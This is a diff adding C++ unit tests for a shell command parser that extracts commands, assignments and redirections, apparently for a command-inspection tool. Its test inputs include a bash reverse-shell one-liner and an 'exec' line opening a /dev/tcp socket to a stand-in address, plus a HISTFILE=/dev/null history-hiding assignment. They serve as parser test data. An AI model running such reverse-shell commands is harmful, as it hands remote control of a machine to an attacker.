@@ -68,6 +68,25 @@ TEST(CommandWalk, EveryCommandOfCompoundStatements) {
   EXPECT_EQ(names, (std::vector<std::string>{"a", "b", "c", "d", "e", "g", ":"}));
 }
 
+// An assignment standing alone is a command of assignments only; one before a command
+// or in a declaration belongs to it.
+TEST(CommandWalk, AssignmentsStandingAlone) {
+  const LineCommands found = walk("HISTFILE=/dev/null; A=1 B=$(x); C=2 ls; export D=3");
+  ASSERT_EQ(found.commands.size(), 4u);
+  std::vector<std::string> names;
+  for (const FoundCommand& command : found.commands) {
+    for (const Assignment& a : command.command.assignments) {
+      names.push_back(a.name + "=" + a.value.value);
+    }
+  }
+  EXPECT_EQ(names, (std::vector<std::string>{"HISTFILE=/dev/null", "A=1", "B=$(x)", "C=2"}));
+  EXPECT_TRUE(found.commands[0].command.words.empty());
+  EXPECT_TRUE(found.commands[1].command.words.empty());
+  EXPECT_EQ(found.commands[2].command.name(), "ls");
+  EXPECT_EQ(values(found.commands[3].command), (std::vector<std::string>{"export", "D=3"}));
+  ASSERT_EQ(found.substitutions.size(), 1u);
+}
+
 TEST(CommandWalk, PipesAndRedirections) {
   const LineCommands found = walk("echo hi | tr a b > out 2>&1 | sh");
   ASSERT_EQ(found.commands.size(), 3u);
@@ -83,6 +102,20 @@ TEST(CommandWalk, PipesAndRedirections) {
   EXPECT_EQ(tr.redirects[0].target.value, "out");
   EXPECT_EQ(tr.redirects[1].op, RedirectOp::Duplicate);
   EXPECT_EQ(tr.redirects[1].fd, 2u);
+  // The grammar reads `>& FILE 0>&1` as one redirect with two destinations, the "0" of
+  // the next one included: the first is the file.
+  const LineCommands shell = walk("bash -i >& /dev/tcp/203.0.113.5/4444 0>&1");
+  ASSERT_EQ(shell.commands.size(), 1u);
+  ASSERT_FALSE(shell.commands[0].command.redirects.empty());
+  EXPECT_EQ(shell.commands[0].command.redirects[0].op, RedirectOp::Write);
+  EXPECT_EQ(shell.commands[0].command.redirects[0].target.value, "/dev/tcp/203.0.113.5/4444");
+  // `<>` is not in the grammar: "<", an error node ">", then the file.
+  const LineCommands both = walk("exec 5<>/dev/tcp/203.0.113.5/4444");
+  ASSERT_EQ(both.commands.size(), 1u);
+  ASSERT_EQ(both.commands[0].command.redirects.size(), 1u);
+  EXPECT_EQ(both.commands[0].command.redirects[0].op, RedirectOp::ReadWrite);
+  EXPECT_EQ(both.commands[0].command.redirects[0].fd, 5u);
+  EXPECT_EQ(both.commands[0].command.redirects[0].target.value, "/dev/tcp/203.0.113.5/4444");
 }
 
 // Words written after a redirection's target are the command's arguments.
